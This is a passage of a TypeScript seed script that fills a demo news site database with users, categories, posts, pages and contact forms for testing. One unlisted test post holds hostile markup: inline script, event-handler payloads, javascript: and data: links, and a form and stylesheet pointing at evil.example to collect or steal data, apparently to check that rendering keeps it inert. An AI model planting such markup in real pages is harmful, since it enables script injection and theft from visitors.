/*
 * Fills the database with a demo news site: users, categories, pictures, posts, pages, contact
 * forms and comments. seed clears the content and writes the rows inside one transaction, then
 * stores the default site options. Hand-written posts come from specialPosts; ordinaryPost fills
 * the ids between them from lists of headlines and photos. Row ids are fixed in SEED, while dates
 * are counted back from the now that the caller passes. The small markup helpers return HTML
 * strings with a {{site}} placeholder, which goes into the rows as it stands.
 */
import { hashPasswordSync } from '../../auth';
import { clearAll, setSetting, type Db } from './db';
import { decodeEntities, stripTags, textToMarkup } from '../../records';
import { CATEGORIES, COMMENT_TEXTS, GUESTS, HEADLINES, PHOTOS, paragraph } from './seed-content';

/** Ids and slugs of the seeded content that tests and explorers look for. */
export const SEED = {
  users: { demo: 1, reader: 2 },
  readerUsername: 'reader',
  posts: {
    welcome: { id: 75, slug: 'welcome-to-obri-velmora-news' },
    fresh: { id: 74, slug: 'morning-briefing-trains-weather-and-a-comet' },
    photoEssay: { id: 73, slug: 'photo-essay-a-year-on-the-harbour' },
    player: { id: 72, slug: 'watch-the-comet-over-the-harbour' },
    gallery: { id: 71, slug: 'in-pictures-saturday-market' },
    museum: { id: 70, slug: 'inside-the-new-science-museum' },
    hostile: { id: 69, slug: 'hostile-markup' },
    anchors: { id: 68, slug: 'long-read-with-sections' },
    cargoVideo: { id: 67, slug: 'video-how-the-cargo-bikes-are-built' },
    cup: { id: 66, slug: 'the-cup-comes-home' },
    closed: { id: 65, slug: 'comments-closed-here' },
    loginRequired: { id: 63, slug: 'members-only-discussion' },
    discussion: { id: 62, slug: 'city-council-votes-on-new-tram-line' },
    audio: { id: 61, slug: 'listen-the-harbour-at-night' },
    entities: { id: 60, slug: 'markets-and-money-a-quiet-week' },
    noPicture: { id: 57 },
    oldest: { id: 10 },
  },
  stickyIds: [75, 73, 70, 66],
  pages: {
    about: { id: 2, slug: 'about' },
    contact: { id: 3, slug: 'contact' },
    terms: { id: 4, slug: 'app-terms' },
    privacy: { id: 5, slug: 'privacy-policy' },
    feedback: { id: 6, slug: 'feedback' },
  },
  forms: { captcha: 900, plain: 901 },
  categories: { world: 2, europe: 3, technology: 9, science: 11, space: 12, foodDrink: 17 },
  /** The comments post has this many approved top-level comments. */
  discussionTopLevel: 25,
  captchaSiteKey: '6LdVelmoraDemoSiteKeyForTheOfflineSite00',
} as const;

/**
 * Posts take the ids from here to LAST_POST_ID without a gap. Pages go into the same table under
 * ids 2 to 6, so this start keeps the two ranges apart.
 */
const FIRST_POST_ID = 10;
/**
 * A higher id means a newer post: age is worked out from LAST_POST_ID minus the id. Raising this
 * number makes the existing posts older and gives the new top id the age of 3 minutes.
 */
const LAST_POST_ID = 75;
/**
 * Read by ordinaryPost alone, so the special posts 73 and 71 get their format from specialPosts
 * instead. An id should stand in one of the two format sets, since this one is tested first and
 * would win.
 */
const IMAGE_IDS = new Set([73, 71, 64, 58, 51, 44, 37, 29, 20]);
const PLAY_IDS = new Set([72, 67, 61, 55, 48, 40, 33, 25]);
/**
 * These posts get a null picture column and no picture row. Their body still shows a photo,
 * because ordinaryPost adds a figure to a standard post whatever this set says.
 */
const NO_PICTURE_IDS = new Set([57, 36, 14]);

export interface SeedOptions {
  /**
   * Milliseconds since the epoch. Post, page, comment and registration dates are offsets from this
   * one value, so the same now gives the same dates again.
   */
  now: number;
  demoUser: string;
  /**
   * Plain text on the way in; seed hashes it once and writes the hash to both user rows.
   */
  demoPassword: string;
}

/**
 * One post before it becomes a row. Title and content are HTML, so a literal ampersand in a title
 * is written as an entity. Left-out optional fields get their defaults in seed: not sticky, with a
 * picture, comments open, no login needed, listed.
 */
interface PostSeed {
  id: number;
  slug: string;
  title: string;
  content: string;
  format: 'standard' | 'image' | 'play';
  /**
   * Category slugs, not ids. Each must exist in CATEGORIES or seed throws, and the first one also
   * decides the colours of the post's picture.
   */
  categories: string[];
  /**
   * SEED.stickyIds repeats which posts set this flag (75, 73, 70 and 66), and nothing ties the two
   * together, so change both at once.
   */
  sticky?: boolean;
  picture?: boolean;
  comment_status?: 'open' | 'closed';
  comment_login?: boolean;
  /** Reached by its id, slug or address only: kept out of every list, of search and of previous/next. */
  unlisted?: boolean;
}

/**
 * Times are in milliseconds, as Date.now() counts them.
 */
const MINUTE = 60_000;
const HOUR = 60 * MINUTE;

/** Age of the k-th newest post: minutes for the first few, then about a day apart, past 30 days for the oldest. */
function ageOf(k: number): number {
  // k is 0 for the newest post. These six steps put several posts within the last day, at 3, 25
  // and 95 minutes, then 4, 9 and 20 hours.
  const first = [3 * MINUTE, 25 * MINUTE, 95 * MINUTE, 4 * HOUR, 9 * HOUR, 20 * HOUR];
  // Later posts follow at 21-hour steps from the last fixed age. For k = 6 that is 20 + 1 * 21 =
  // 41 hours; for k = 65, the oldest post, 20 + 60 * 21 = 1280 hours, about 53 days.
  return k < first.length ? first[k] : 20 * HOUR + (k - first.length + 1) * 21 * HOUR;
}

/**
 * Turns a title or a user name into an address part of a-z, 0-9 and single hyphens. "Café's Menu"
 * becomes "cafes-menu": NFKD splits the accent off so it can be dropped, and the apostrophe goes
 * before other characters turn into hyphens, which avoids "cafe-s". Text without Latin letters or
 * digits can come out empty, so callers need a fallback.
 */
export function slugify(value: string): string {
  // Tags go first and entities are decoded second. The other way round, a decoded &lt; could be
  // taken for the start of a tag and swallow the text after it.
  return decodeEntities(stripTags(value))
    .toLowerCase()
    .normalize('NFKD')
    .replace(/[\u0300-\u036f]/g, '')
    .replace(/['’‘]/g, '')
    .replace(/[^a-z0-9]+/g, '-')
    .replace(/^-+|-+$/g, '');
}

/** Lower-cased plain text of title and body, which the search runs over. */
export function searchText(title: string, content: string): string {
  // The placeholder is cut out first, so a search for "site" does not match it. Tags are stripped
  // before entities are decoded, which keeps text such as "&lt;1% all week" searchable as "<1% all
  // week". Title and body are joined by a space, so their edge words do not run together.
  return decodeEntities(`${stripTags(title)} ${stripTags(content.split('{{site}}').join(''))}`)
    .replace(/\s+/g, ' ')
    .toLowerCase();
}

/**
 * Builds the address from a picture name, the same name that seed writes to the pictures table.
 * The title is placed in two attributes without escaping, so it must not contain a double quote.
 */
const thumb = (name: string, title: string): string =>
  `<img src="{{site}}/site-assets/pictures/${name}-300x200.svg" width="300" height="200" alt="${title}" title="${title}" class="wp-image size-medium" loading="lazy" />`;

/**
 * The title appears three times in the result: as alt text, as title attribute and as visible
 * caption.
 */
const figure = (name: string, title: string): string =>
  `<figure class="wp-block-image size-medium">${thumb(name, title)}<figcaption>${title}</figcaption></figure>`;

/**
 * With query, the address ends in the post id, such as ?v=72, so two posts do not share one player
 * address.
 */
const player = (id: number, query = true): string =>
  `<figure class="wp-block-embed is-type-video"><div class="wp-block-embed__wrapper"><iframe title="Demo player" src="{{site}}/site-assets/player.html${query ? `?v=${id}` : ''}" width="560" height="315" frameborder="0" allow="autoplay; fullscreen; picture-in-picture" allowfullscreen></iframe></div></figure>`;

/**
 * Callers pass a name like post-72 as the poster, which is the name seed gives to that post's own
 * picture. A post with picture set to false would have no such row.
 */
const videoElement = (picture: string): string =>
  `<div class="wp-video" style="width: 640px;"><video class="wp-video-shortcode" width="640" height="360" preload="none" controls poster="{{site}}/site-assets/pictures/${picture}-300x200.svg"><source type="audio/wav" src="{{site}}/site-assets/media/tone.wav" /></video></div>`;

const audioElement = (): string =>
  `<audio class="wp-audio-shortcode" preload="none" controls src="{{site}}/site-assets/media/tone.wav"></audio>`;

/**
 * Returns the form as the HTML of a page body. Its input names must match those in formFields, and
 * the captcha flag must be the same in both and in the contact_forms row, or the form shown and
 * the fields stored for it will differ.
 */
function contactForm(formId: number, pageId: number, captcha: boolean, siteKey: string): string {
  // For form 900 on page 3 this is wpcf7-f900-p3-o1. The wrapper id, the fragment of the form
  // action and the hidden unit tag repeat it, so they must keep sharing this one value.
  const unit = `wpcf7-f${formId}-p${pageId}-o1`;
  // required adds both the validation class and aria-required. The form itself is marked
  // novalidate, so the browser does not enforce either of them.
  const field = (label: string, name: string, type: 'text' | 'email', required: boolean) =>
    `<p><label> ${label}<br />
<span class="wpcf7-form-control-wrap" data-name="${name}"><input size="40" maxlength="400" class="wpcf7-form-control wpcf7-${type}${required ? ` wpcf7-validates-as-required` : ''}${type === 'email' ? ' wpcf7-validates-as-email' : ''}" ${required ? 'aria-required="true" ' : ''}aria-invalid="false" value="" type="${type}" name="${name}" /></span> </label></p>`;
  // The id joins the name and the form id, as in acceptance-1-900, so that the label points at its
  // own checkbox and the two forms do not share ids. The label is inserted as HTML, which lets one
  // caller pass a link.
  const acceptance = (name: string, label: string) =>
    `<p><span class="wpcf7-form-control-wrap" data-name="${name}"><span class="wpcf7-form-control wpcf7-acceptance"><input type="checkbox" name="${name}" value="1" class="wpcf7-acceptance" id="${name}-${formId}" aria-invalid="false" /></span></span> <label for="${name}-${formId}">${label}</label></p>`;
  return `<div class="wpcf7 no-js" id="${unit}" lang="en-US" dir="ltr">
<div class="screen-reader-response"><p role="status" aria-live="polite" aria-atomic="true"></p><ul></ul></div>
<form action="/contact/#${unit}" method="post" class="wpcf7-form init" aria-label="Contact form" novalidate="novalidate" data-status="init">
<div style="display: none;">
<input type="hidden" name="_wpcf7" value="${formId}" />
<input type="hidden" name="_wpcf7_version" value="5.9.8" />
<input type="hidden" name="_wpcf7_locale" value="en_US" />
<input type="hidden" name="_wpcf7_unit_tag" value="${unit}" />
<input type="hidden" name="_wpcf7_container_post" value="${pageId}" />
</div>
${field('Your name', 'your-name', 'text', true)}
${field('Your email', 'your-email', 'email', true)}
${field('Subject', 'your-subject', 'text', false)}
<p><label> Your message<br />
<span class="wpcf7-form-control-wrap" data-name="your-message"><textarea cols="40" rows="6" maxlength="2000" class="wpcf7-form-control wpcf7-textarea wpcf7-validates-as-required" aria-required="true" aria-invalid="false" name="your-message"></textarea></span> </label></p>
${acceptance('acceptance-1', 'I agree that my message and address are stored to answer me.')}
${captcha ? acceptance('acceptance-2', 'I have read the <a href="{{site}}/privacy-policy/">privacy policy</a>.') : ''}
${captcha ? `<div class="wpcf7-form-control-wrap recaptcha" data-name="recaptcha"><div data-sitekey="${siteKey}" class="wpcf7-form-control g-recaptcha wpcf7-recaptcha"></div></div>` : ''}
<p><input class="wpcf7-form-control wpcf7-submit has-spinner" type="submit" value="Send" /></p>
<div class="wpcf7-response-output" aria-hidden="true"></div>
</form>
</div>`;
}

/** Fields of the two contact forms, as the feedback route checks them. */
export interface FormField {
  /**
   * Equals the name attribute that contactForm writes, such as your-email. Renaming a field means
   * changing both places.
   */
  name: string;
  type: 'text' | 'email' | 'textarea' | 'acceptance';
  /**
   * For acceptance fields this is the one place that says they are required; their checkbox markup
   * carries no such mark.
   */
  required: boolean;
}

/**
 * seed stores the result as JSON in the fields column of contact_forms. The captcha is not listed
 * as a field; it has a column of its own in that row.
 */
function formFields(captcha: boolean): FormField[] {
  const fields: FormField[] = [
    { name: 'your-name', type: 'text', required: true },
    { name: 'your-email', type: 'email', required: true },
    { name: 'your-subject', type: 'text', required: false },
    { name: 'your-message', type: 'textarea', required: true },
    { name: 'acceptance-1', type: 'acceptance', required: true },
  ];
  // Follows the same condition as in contactForm, which shows the privacy checkbox on the captcha
  // form alone.
  if (captcha) fields.push({ name: 'acceptance-2', type: 'acceptance', required: true });
  return fields;
}

/**
 * Posts with hand-written bodies, under the ids and slugs of SEED.posts. The order of the array
 * does not matter, since seed looks them up by id. An id left out here, such as 57, 64 or 10, is
 * filled by ordinaryPost.
 */
function specialPosts(): PostSeed[] {
  const p = SEED.posts;
  // Builds addresses from slugs in SEED, so links between these posts follow when a slug changes
  // there.
  const link = (slug: string) => `{{site}}/${slug}/`;
  return [
    {
      id: p.welcome.id,
      slug: p.welcome.slug,
      title: 'Welcome to Obri Velmora News',
      format: 'standard',
      categories: ['world', 'technology'],
      sticky: true,
      content: `<p>This is the demo edition of <strong>Obri Velmora News</strong>. Every link below leads somewhere different.</p>
<ul>
<li>Another post by its address: <a href="${link(p.discussion.slug)}">the tram line vote</a>.</li>
<li>A post by its short address: <a href="{{site}}/?p=${p.entities.id}">this week&#8217;s markets</a>.</li>
<li>A page: <a href="{{site}}/about/">about us</a>, and the <a href="{{site}}/contact/">contact form</a>.</li>
<li>A category: <a href="{{site}}/category/technology/">Technology</a>, and a child category: <a href="{{site}}/category/technology/science/">Science</a>.</li>
<li>This very post: <a href="${link(p.welcome.slug)}">welcome</a> (nothing happens).</li>
<li>An address the site does not know: <a href="{{site}}/no-such-address/">a missing page</a>.</li>
<li>Outside the site: <a href="https://example.org/world/report">a report on example.org</a>.</li>
<li>Write to us: <a href="mailto:newsroom@example.org">newsroom@example.org</a>, or call <a href="tel:+15550100">+1 555 0100</a>.</li>
</ul>
<p>A picture inside a link opens the linked post:</p>
<p><a href="${link(p.gallery.slug)}">${thumb('photo-market', 'Saturday market')}</a></p>
<p>A picture on its own opens in the photo viewer:</p>
${figure('photo-harbour', 'Harbour at dawn')}
<p>${paragraph(1)}</p>`,
    },
    {
      id: p.fresh.id,
      slug: p.fresh.slug,
      title: 'Morning briefing: trains, weather and a comet',
      format: 'standard',
      categories: ['world', 'europe'],
      content: `<p>${paragraph(2)}</p><p>Tonight: <a href="${link(p.player.slug)}">watch the comet</a>.</p>`,
    },
    {
      id: p.photoEssay.id,
      slug: p.photoEssay.slug,
      title: 'Photo essay: a year on the harbour',
      format: 'image',
      categories: ['travel', 'culture'],
      sticky: true,
      content: `<p>${paragraph(3)}</p>
${figure('photo-harbour', 'Harbour at dawn')}
${figure('photo-bridge', 'The old stone bridge')}
${figure('photo-festival', 'Lanterns at the festival')}
<p>${paragraph(4)}</p>`,
    },
    {
      id: p.player.id,
      slug: p.player.slug,
      title: 'Watch: the comet over the harbour',
      format: 'play',
      categories: ['space', 'science'],
      content: `<p>Our camera team filmed the comet for three nights. Press play below.</p>
${player(p.player.id)}
<p>${paragraph(5)}</p>
<p>The same clip without the site player:</p>
${videoElement(`post-${p.player.id}`)}`,
    },
    {
      id: p.gallery.id,
      slug: p.gallery.slug,
      title: 'In pictures: Saturday market',
      format: 'image',
      categories: ['culture'],
      content: `<p>${paragraph(6)}</p>
<div class="wp-block-gallery">
${figure('photo-market', 'Saturday market')}
${figure('photo-hills', 'Green hills after rain')}
${figure('photo-station', 'Platform nine at noon')}
</div>
<p>A picture with only a description: <img src="{{site}}/site-assets/pictures/photo-library-300x200.svg" width="300" height="200" alt="Reading room, described only" /></p>`,
    },
    {
      id: p.museum.id,
      slug: p.museum.slug,
      title: 'Inside the new science museum',
      format: 'standard',
      categories: ['science'],
      sticky: true,
      content: `<p>${paragraph(7, 4)}</p>${figure('photo-library', 'Reading room')}<p>${paragraph(8)}</p>`,
    },
    {
      id: p.hostile.id,
      slug: p.hostile.slug,
      title: 'Markup that must stay inert',
      format: 'standard',
      categories: ['technology'],
      // For the tests, not for the demo's readers.
      unlisted: true,
      content: `<p id="hostile-start">This post carries markup that a reader must never run. Nothing on this page may change anything.</p>
<script>window.__velmoraHostile = (window.__velmoraHostile || 0) + 1;</script>
<p><img id="hostile-img" src="{{site}}/site-assets/pictures/no-such-picture-300x200.svg" onerror="window.__velmoraHostile = (window.__velmoraHostile || 0) + 1" alt="A picture with onerror" /></p>
<p><a id="hostile-js-link" href="javascript:window.__velmoraHostile=(window.__velmoraHostile||0)+1">A javascript: link</a></p>
<p><a id="hostile-data-link" href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">A data: link</a></p>
<p><button id="hostile-button" type="button" onclick="window.__velmoraHostile=(window.__velmoraHostile||0)+1">A button with onclick</button></p>
<div id="hostile-hover" onmouseover="window.__velmoraHostile=(window.__velmoraHostile||0)+1" style="padding: 4px; border: 1px dashed #999;">A box with onmouseover (inline style kept)</div>
<base href="https://evil.example/" />
<style>body { display: none !important; } .detail { visibility: hidden !important; }</style>
<link rel="stylesheet" href="https://evil.example/steal.css" />
<meta http-equiv="refresh" content="0; url=https://evil.example/" />
<iframe id="hostile-srcdoc" srcdoc="&lt;script&gt;parent.__velmoraHostile=(parent.__velmoraHostile||0)+1&lt;/script&gt;" width="300" height="150"></iframe>
<object data="https://evil.example/movie.swf" type="application/x-shockwave-flash"></object>
<embed src="https://evil.example/movie.swf" />
<svg width="10" height="10" onload="window.__velmoraHostile=(window.__velmoraHostile||0)+1"><rect width="10" height="10" /></svg>
<form id="hostile-form" action="https://evil.example/collect" method="post"><input type="text" name="q" value="" /><button type="submit" formaction="https://evil.example/steal">Send</button></form>
<p id="hostile-end">If you can read this line, the body is shown.</p>`,
    },
    {
      id: p.anchors.id,
      slug: p.anchors.slug,
      title: 'A long read, in sections',
      format: 'standard',
      categories: ['opinion', 'culture'],
      content: `<p>Contents:</p>
<ul>
<li><a href="#section-1">Section 1</a></li>
<li><a href="#section-2">Jump to section 2</a></li>
<li><a href="${link(p.anchors.slug)}#section-3">Section 3, by the full address</a></li>
<li><a href="#">An empty anchor</a> and <a href="#no-such-section">a missing section</a></li>
</ul>
<div class="hide-app-detail">Only on the website: subscribe to our newsletter.</div>
<div id="div-gpt-ad-1700000000000-0">Advertisement</div>
<ins class="adsbygoogle" style="display:block" data-ad-client="ca-pub-0000000000000000"></ins>
<h2 id="section-1">Section 1</h2>
${Array.from({ length: 8 }, (_, i) => `<p>${paragraph(10 + i, 4)}</p>`).join('\n')}
<h2 id="section-2">Section 2</h2>
${Array.from({ length: 8 }, (_, i) => `<p>${paragraph(20 + i, 4)}</p>`).join('\n')}
<h2 id="section-3">Section 3</h2>
${Array.from({ length: 6 }, (_, i) => `<p>${paragraph(30 + i, 4)}</p>`).join('\n')}
<p><a href="#section-1">Back to the top</a></p>`,
    },
    {
      id: p.cargoVideo.id,
      slug: p.cargoVideo.slug,
      title: 'Video: how the cargo bikes are built',
      format: 'play',
      categories: ['startups'],
      content: `<p>${paragraph(40)}</p>
<p><iframe src="{{site}}/site-assets/player.html" width="100%" height="315" frameborder="0" allowfullscreen title="Demo player, full width"></iframe></p>
<p>${paragraph(41)}</p>`,
    },
    {
      id: p.cup.id,
      slug: p.cup.slug,
      title: 'The cup comes home',
      format: 'standard',
      categories: ['football', 'sports'],
      sticky: true,
      content: `<p>${paragraph(42, 4)}</p>${figure('photo-stadium', 'Floodlights on')}<p>More in <a href="{{site}}/category/sports/">Sports</a>.</p>`,
    },
    {
      id: p.closed.id,
      slug: p.closed.slug,
      title: 'Comments are closed on this one',
      format: 'standard',
      categories: ['opinion'],
      comment_status: 'closed',
      content: `<p>The discussion under this column has ended; the comments stay readable.</p><p>${paragraph(43)}</p>`,
    },
    {
      id: p.loginRequired.id,
      slug: p.loginRequired.slug,
      title: 'Members only: plans for the riverside',
      format: 'standard',
      categories: ['politics'],
      comment_login: true,
      content: `<p>Only signed-in readers may comment on this post.</p><p>${paragraph(44)}</p>`,
    },
    {
      id: p.discussion.id,
      slug: p.discussion.slug,
      title: 'City council votes on new tram line',
      format: 'standard',
      categories: ['politics', 'europe'],
      content: `<p>The <em>tram</em> line has been argued about for twenty years. ${paragraph(45)}</p>${figure('photo-station', 'Platform nine at noon')}<p>${paragraph(46)} See also <a href="{{site}}/?p=${p.loginRequired.id}">the riverside plans</a>.</p>`,
    },
    {
      id: p.audio.id,
      slug: p.audio.slug,
      title: 'Listen: the harbour at night',
      format: 'play',
      categories: ['travel'],
      content: `<p>Close your eyes and listen.</p>
${audioElement()}
<p>${paragraph(47)}</p>
${videoElement(`post-${p.audio.id}`)}
${player(p.audio.id)}`,
    },
    {
      id: p.entities.id,
      slug: p.entities.slug,
      title: 'Markets &amp; money: a &#8220;quiet&#8221; week',
      format: 'standard',
      categories: ['markets'],
      content: `<p>Prices moved &lt;1% all week &mdash; ${paragraph(48)}</p><p>Back to <a href="${link(p.welcome.slug)}">the welcome post</a>.</p>`,
    },
  ];
}

/**
 * Makes a filler post from its id and a running index. The index picks the headline and category;
 * the id picks photos, format and paragraphs. prev is the post with the next lower id, or
 * undefined for the first one, which then gets no "Read also" link.
 */
function ordinaryPost(
  id: number,
  index: number,
  prev: { slug: string; title: string } | undefined,
): PostSeed {
  // The remainder starts the list again when it runs out. A repeated headline brings the same
  // title and therefore the same slug.
  const [category, title] = HEADLINES[index % HEADLINES.length];
  const format: PostSeed['format'] = IMAGE_IDS.has(id) ? 'image' : PLAY_IDS.has(id) ? 'play' : 'standard';
  const [photo, photoTitle] = PHOTOS[id % PHOTOS.length];
  const parts = [`<p>${paragraph(id)}</p>`];
  if (format === 'image') {
    // Takes three neighbouring photos starting at the id, wrapping round at the end of the list,
    // so they differ from each other as long as PHOTOS has three distinct entries.
    for (let i = 0; i < 3; i++) {
      const [name, caption] = PHOTOS[(id + i) % PHOTOS.length];
      parts.push(figure(name, caption));
    }
  } else if (format === 'play') {
    parts.push(player(id));
  } else {
    parts.push(figure(photo, photoTitle));
  }
  // prev.title is inserted as HTML, which fits because titles are kept with their entities
  // encoded.
  parts.push(
    `<p>${paragraph(id + 3)}${prev ? ` Read also <a href="{{site}}/${prev.slug}/">${prev.title}</a>.` : ''}</p>`,
  );
  parts.push(`<p>More on <a href="https://example.org/${category}/${id}">example.org</a>.</p>`);
  return {
    id,
    slug: slugify(title),
    title,
    format,
    categories: [category],
    picture: !NO_PICTURE_IDS.has(id),
    content: parts.join('\n'),
  };
}

/**
 * Page bodies and their menu positions. order is used twice in seed: as menu_order, and as the
 * number of hours between a page's date and its modified time.
 */
function pages(
  siteKey: string,
): { id: number; slug: string; title: string; content: string; order: number }[] {
  const pg = SEED.pages;
  return [
    {
      ...pg.about,
      title: 'About us',
      order: 1,
      content: `<p>Obri Velmora News is an independent newsroom. This demo site runs on your own machine.</p><p>${paragraph(50)}</p><p>Write to us on the <a href="{{site}}/contact/">contact page</a>.</p>`,
    },
    {
      ...pg.contact,
      title: 'Contact',
      order: 2,
      content: `<p>Send us a tip or a question. The form asks for a captcha.</p>\n${contactForm(SEED.forms.captcha, pg.contact.id, true, siteKey)}`,
    },
    {
      ...pg.terms,
      title: 'Terms and Conditions',
      order: 3,
      content: `<h2>Terms and Conditions</h2>
<p>By using the Obri Velmora News app you agree to these terms.</p>
<h3>1. Content</h3><p>Articles are provided for personal reading. Sharing links is welcome; copying whole articles is not.</p>
<h3>2. Accounts</h3><p>You are responsible for the account you create and for the comments you write with it.</p>
<h3>3. Comments</h3><p>Comments may be moderated. We remove comments that are unlawful or abusive.</p>
<h3>4. Privacy</h3><p>How we handle personal data is described in our <a href="{{site}}/privacy-policy/">privacy policy</a>.</p>
<h3>5. Changes</h3><p>We may change these terms; the app asks you to agree again when they change.</p>`,
    },
    {
      ...pg.privacy,
      title: 'Privacy Policy',
      order: 4,
      content: `<h2>Privacy Policy</h2><p>We store what you send us through forms and comments, and nothing else.</p><p>${paragraph(51)}</p>`,
    },
    {
      ...pg.feedback,
      title: 'Quick feedback',
      order: 5,
      content: `<p>Tell us what you think of the app. No captcha here.</p>\n${contactForm(SEED.forms.plain, pg.feedback.id, false, siteKey)}`,
    },
  ];
}

/**
 * Lightens a colour by adding shift to red, green and blue, each held within 0 to 255. The input
 * must have the form #rrggbb; a three-digit colour would be read as a different number.
 */
function mixColour(hex: string, shift: number): string {
  const n = parseInt(hex.slice(1), 16);
  const channel = (v: number) => Math.max(0, Math.min(255, v + shift));
  const r = channel((n >> 16) & 255);
  const g = channel((n >> 8) & 255);
  const b = channel(n & 255);
  // The extra bit above red keeps leading zeros, and slice(1) takes its digit off again. For
  // #0a1420 with shift 16 the number prints as 11a2430 and the result is #1a2430; without the bit,
  // a red of 0 would shorten the string.
  return `#${((1 << 24) | (r << 16) | (g << 8) | b).toString(16).slice(1)}`;
}

/** Replaces all content with the initial seed, dated relative to `now`. */
export function seed(db: Db, options: SeedOptions): void {
  const { now } = options;
  const catBySlug = new Map(CATEGORIES.map((c) => [c.slug, c]));
  // OR REPLACE lets a picture name that is already taken be written again without failing. Three
  // kinds of names share this table: cat- plus a slug, post- plus an id, and the photo names from
  // PHOTOS.
  const insertPicture = db.prepare(
    'INSERT OR REPLACE INTO pictures (name, title, color_from, color_to) VALUES (?, ?, ?, ?)',
  );
  const insertCategory = db.prepare(
    'INSERT INTO categories (id, name, slug, parent, color, picture, description) VALUES (?, ?, ?, ?, ?, ?, ?)',
  );
  const insertPost = db.prepare(`INSERT INTO posts
    (id, type, slug, title, content, search_text, format, sticky, date, modified, picture, comment_status, comment_login, menu_order, listed)
    VALUES (@id, @type, @slug, @title, @content, @search_text, @format, @sticky, @date, @modified, @picture, @comment_status, @comment_login, @menu_order, @listed)`);
  // OR IGNORE keeps a pair that is already there from aborting the whole seed.
  const insertPostCategory = db.prepare(
    'INSERT OR IGNORE INTO post_categories (post_id, category_id) VALUES (?, ?)',
  );
  const insertUser = db.prepare(
    'INSERT INTO users (id, username, email, display_name, password_hash, registered) VALUES (?, ?, ?, ?, ?, ?)',
  );
  // The address column is fixed in the SQL, so there are eight placeholders for nine columns. add
  // passes its values in exactly this order.
  const insertComment = db.prepare(`INSERT INTO comments
    (post_id, parent, user_id, author_name, author_email, author_ip, content, date, status)
    VALUES (?, ?, ?, ?, ?, '127.0.0.1', ?, ?, ?)`);
  const insertForm = db.prepare('INSERT INTO contact_forms (id, title, fields, captcha) VALUES (?, ?, ?, ?)');

  // Hash outside the transaction: it is the slow part.
  const passwordHash = hashPasswordSync(options.demoPassword);
  // A user name "Jo Ann" gives the local part jo-ann. A name that leaves slugify with an empty
  // string gets demo instead, so the address always has a local part.
  const demoEmail = `${slugify(options.demoUser) || 'demo'}@example.org`;
  // Keeps the two user names apart when the demo user is called "reader" in any letter case; the
  // second account is then reader2.
  const readerName =
    options.demoUser.toLowerCase() === SEED.readerUsername ? `${SEED.readerUsername}2` : SEED.readerUsername;

  // Only defines the work; it runs at run() below. An error thrown inside rolls the transaction
  // back, so a failed seed does not leave the site half filled.
  const run = db.transaction(() => {
    clearAll(db);
    // Comes after clearAll, so that the clearing cannot remove it.
    setSetting(db, 'seeded', now);

    // The ids are set by hand because comments and SEED.users refer to them. The accounts are 90
    // and 60 days old, both older than the oldest post at about 53 days, so no comment predates
    // its author's registration.
    insertUser.run(
      SEED.users.demo,
      options.demoUser,
      demoEmail,
      'Demo Reader',
      passwordHash,
      now - 90 * 24 * HOUR,
    );
    insertUser.run(
      SEED.users.reader,
      readerName,
      `${readerName}@example.org`,
      'Rosa Reader',
      passwordHash,
      now - 60 * 24 * HOUR,
    );

    for (const c of CATEGORIES) {
      const picture = `cat-${c.slug}`;
      // The picture title is plain text, so "A &amp; B" becomes "A & B" here, while the category
      // row below keeps the encoded name. Only the first &amp; in a name is replaced.
      insertPicture.run(picture, stripTags(c.name.replace('&amp;', '&')), c.colors[0], c.colors[1]);
      insertCategory.run(c.id, c.name, c.slug, c.parent, c.color, picture, c.description);
    }
    for (const [name, title, colours] of PHOTOS) insertPicture.run(name, title, colours[0], colours[1]);

    const specials = new Map(specialPosts().map((post) => [post.id, post]));
    let ordinary = 0;
    let prev: { slug: string; title: string } | undefined;
    const posts: PostSeed[] = [];
    // Must run upwards, because each ordinary post links to the one just before it.
    for (let id = FIRST_POST_ID; id <= LAST_POST_ID; id++) {
      // The right side of ?? runs only for ids without a special post, so ordinary counts filler
      // posts alone and no headline is skipped. Id 59 gets index 49; ids 60 to 63 are special; id
      // 64 gets index 50.
      const post = specials.get(id) ?? ordinaryPost(id, ordinary++, prev);
      posts.push(post);
      prev = { slug: post.slug, title: post.title };
    }
    for (const post of posts) {
      const date = now - ageOf(LAST_POST_ID - post.id);
      // Every third id counts as edited two hours after publishing, but never later than a minute
      // ago. Post 72, 4 hours old, was modified 2 hours ago; post 75, 3 minutes old, is capped at
      // 1 minute ago.
      const modified = post.id % 3 === 0 ? Math.min(now - MINUTE, date + 2 * HOUR) : date;
      // Special posts leave picture undefined, and that means yes; only an explicit false takes
      // the picture away.
      const hasPicture = post.picture !== false;
      const picture = hasPicture ? `post-${post.id}` : null;
      if (picture) {
        // The pair of fallback colours serves a post with an empty category list. An unknown first
        // slug also lands here, but the category loop below then throws.
        const colours = catBySlug.get(post.categories[0])?.colors ?? ['#334155', '#94a3b8'];
        // Entities are decoded before the cut to 40 characters, so none is chopped in the middle.
        // The shift is 0 to 32 depending on the id, which gives neighbouring posts of one category
        // different shades.
        insertPicture.run(
          picture,
          decodeEntities(stripTags(post.title)).slice(0, 40),
          mixColour(colours[0], (post.id % 5) * 8),
          colours[1],
        );
      }
      // Flags are stored as 0 or 1, and listed is the reverse of unlisted. search_text is computed
      // once here, so any later change of title or content has to refresh it too.
      insertPost.run({
        id: post.id,
        type: 'post',
        slug: post.slug,
        title: post.title,
        content: post.content,
        search_text: searchText(post.title, post.content),
        format: post.format,
        sticky: post.sticky ? 1 : 0,
        date,
        modified,
        picture,
        comment_status: post.comment_status ?? 'open',
        comment_login: post.comment_login ? 1 : 0,
        menu_order: 0,
        listed: post.unlisted ? 0 : 1,
      });
      for (const slug of post.categories) {
        const category = catBySlug.get(slug);
        // A mistyped slug stops the seed, and the rollback undoes the rows written so far.
        if (!category) throw new Error(`unknown seed category ${slug}`);
        insertPostCategory.run(post.id, category.id);
      }
    }

    // 120 days back, which makes pages older than any post.
    const pageDate = now - 120 * 24 * HOUR;
    for (const page of pages(SEED.captchaSiteKey)) {
      insertPost.run({
        id: page.id,
        type: 'page',
        slug: page.slug,
        title: page.title,
        content: page.content,
        search_text: searchText(page.title, page.content),
        format: 'standard',
        sticky: 0,
        date: pageDate,
        modified: pageDate + page.order * HOUR,
        picture: null,
        comment_status: 'closed',
        comment_login: 0,
        menu_order: page.order,
        listed: 1,
      });
    }

    // The argument of formFields and the last value both say whether the form has a captcha; they
    // must agree, here and on the next line.
    insertForm.run(SEED.forms.captcha, 'Contact', JSON.stringify(formFields(true)), 1);
